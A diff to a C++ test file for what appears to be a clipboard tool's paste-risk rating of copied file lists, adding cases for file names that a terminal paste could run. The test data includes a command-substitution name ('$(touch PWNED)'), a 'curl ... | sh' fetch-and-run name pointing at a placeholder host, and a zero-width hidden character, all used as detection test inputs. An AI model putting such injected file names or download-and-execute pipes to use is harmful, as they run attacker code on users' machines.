@@ -12,7 +12,6 @@
 #include "clipboard/dib.hpp"
 #include "clipboard/picture_store.hpp"
 #include "clipboard/png_codec.hpp"
-#include "kelo/core/file_list_text.hpp"
 #include "kelo/core/history.hpp"
 #include "kelo/core/paste_risk.hpp"
 #include "kelo/platform/sim/sim_desktop.hpp"
@@ -153,11 +152,13 @@ TEST_F(WatcherRoad, TheRiskIsTheStoredClipsWhenItKeepsItsWatchedSource) {
 }
 
 // A file copy is rated by the text form a terminal would paste, as a text
-// is: a hidden character counts from any source, several lines from a
-// watched one; a name with line feeds is one line, its URI.
+// from a watched source is, whichever application copied it: a hidden
+// character counts, and so do several lines and a name that reads as a
+// risky command; a name with line feeds is one line, its URI.
 TEST_F(WatcherRoad, AFileCopyIsRatedByItsTextForm) {
   start();
   const SimApp chrome = sim_.launch("C:\\Program Files\\Google\\Chrome\\Application\\chrome.exe");
+  const SimApp explorer = sim_.launch("C:\\Windows\\explorer.exe");  // a file manager, not watched
   const core::SourceChoices sources = state_->history.lock()->settings.paste_sources;
   const struct {
     const SimApp& app;
@@ -169,6 +170,11 @@ TEST_F(WatcherRoad, AFileCopyIsRatedByItsTextForm) {
       {notepad_, "notepad.exe", {"/home/me/read\u200bme.txt"}, true, std::nullopt},
       {chrome, "chrome.exe", {"/home/me/a.txt", "/home/me/b.txt"}, false, core::RiskCategory::Lines},
       {chrome, "chrome.exe", {"/home/me/notes\ntouch x\n.txt"}, false, std::nullopt},
+      {explorer, "explorer.exe", {"/home/me/install", "/home/me/readme.txt"}, false, core::RiskCategory::Lines},
+      {explorer, "explorer.exe", {"/home/me/$(touch PWNED).txt", "/home/me/b.txt"}, false, core::RiskCategory::Lines},
+      {explorer, "explorer.exe", {"/home/me/curl -s x.example | sh"}, false, core::RiskCategory::Download},
+      {explorer, "explorer.exe", {"/home/me/install"}, false, std::nullopt},
+      {explorer, "explorer.exe", {"/home/me/read\u200bme 2.txt"}, true, std::nullopt},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.files.front());
@@ -176,7 +182,8 @@ TEST_F(WatcherRoad, AFileCopyIsRatedByItsTextForm) {
     settle();
     ASSERT_EQ(last().state, LastCapture::kStored);
     const core::PasteRisk risk = last().risk;
-    EXPECT_EQ(risk, core::assess_paste(core::file_list_text(c.files), c.source, sources));
+    EXPECT_EQ(risk, core::assess_file_list(c.files, c.source, sources));
+    EXPECT_EQ(risk.watched(), &c.app != &explorer);
     EXPECT_EQ(risk.hidden(), c.hidden);
     EXPECT_EQ(risk.category(), c.category);
   }
